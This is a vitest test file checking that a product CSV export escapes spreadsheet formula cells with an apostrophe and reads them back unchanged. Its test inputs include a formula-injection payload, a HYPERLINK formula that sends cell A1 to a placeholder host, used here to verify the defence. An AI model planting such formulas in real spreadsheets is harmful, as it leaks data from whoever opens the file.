/*
 * Checks that cells a spreadsheet could run as a formula are written with an apostrophe and come
 * back unchanged. The first cases use safeCell and cellText alone, the next ones go through a
 * whole product export and import, and the last covers the file of refused rows.
 */
import { describe, expect, it } from 'vitest';
import { cellText, safeCell } from './csv-cells';
import { productsCsv, readProductCsv, refusedCsv } from './product-csv';
import { planImport } from './product-import-plan';

const FORMULAS = ['=HYPERLINK("http://contoh.example/?d="&A1,"Klik")', '+62 812 3456', '-1+1', '@SUM(A1:A9)', '\t=1+1', '\r=1+1'];

describe('cells a spreadsheet would run', () => {
  it.each(FORMULAS)('writes %j with a leading apostrophe and reads it back unchanged', (text) => {
    expect(safeCell(text)).toBe(`'${text}`);
    expect(cellText(safeCell(text))).toBe(text);
  });

  // An apostrophe is doubled only before a formula character or another apostrophe, so "'Bu Sari"
  // stays as it is.
  it.each([
    ['a plain name', 'Kopi Kapal Api', 'Kopi Kapal Api'],
    ['a negative number', '-5', '-5'],
    ['a fraction', '-0.5', '-0.5'],
    ['an apostrophe before text', "'Bu Sari", "'Bu Sari"],
    ['an apostrophe before a formula character', "'=x", "''=x"],
    ['two apostrophes', "''", "'''"],
  ])('writes %s as %j and reads it back unchanged', (_name, text, written) => {
    expect(safeCell(text)).toBe(written);
    expect(cellText(written)).toBe(text);
  });

  it.each([...FORMULAS, "'=x", '-', '-5 kg'])('keeps the product named %j through an export and an import', (name) => {
    // The barcode starts with @ so that a second column needs the apostrophe, while the stock of
    // -5 must stay a number.
    const product = { $id: 'p-1', productName: name, barcode: `@${name.length}`, purchasePrice: 1000, sellingPrice: 1500, stock: -5 };
    const file = productsCsv([{ ...product, categoryId: null, supplierId: null }]);
    // Reading leaves the apostrophes in the cells; they are gone only in the rows planImport
    // returns.
    const table = readProductCsv(file);
    // As a spreadsheet reads the file: no cell starts a formula; -5 stays a number.
    const runnable = table.rows[0]!.cells.filter((cell) => /^[=+\-@\t\r]/.test(cell) && cell !== '-5');
    expect(runnable).toEqual([]);
    const stored = { products: [], categories: [], suppliers: [] };
    const [row] = planImport(table, stored, { createUnknown: false, newId: () => 'new-1' }).rows;
    expect(row).toMatchObject({
      action: 'create',
      data: { productName: name, barcode: product.barcode, purchasePrice: 1000, sellingPrice: 1500, stock: -5 },
    });
  });

  it('neutralises the cells of a refused row as it writes them again', () => {
    const file = refusedCsv(['Nama', 'Barcode'], [{ cells: ['=1+1', "'@x"], reasons: ['Barcode kosong'] }]);
    expect(readProductCsv(file).rows[0]!.cells).toEqual(["'=1+1", "'@x", 'Barcode kosong']);
  });
});
